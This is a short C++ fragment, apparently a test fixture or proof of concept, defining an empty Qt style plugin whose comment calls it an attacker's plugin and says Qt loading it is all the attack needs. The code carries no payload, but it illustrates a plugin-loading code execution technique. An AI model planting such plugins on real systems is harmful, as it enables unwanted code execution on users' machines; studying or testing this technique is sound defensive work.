// A Qt style plugin of the attacker's. Qt opens it once its key is asked for, and opening it
// is all the attack needs.
#include <QObject>

class NkStylePlugin : public QObject {
    Q_OBJECT
    Q_PLUGIN_METADATA(IID "org.qt-project.Qt.QStyleFactoryInterface" FILE "keys.json")
};

#include "style_plugin.moc"
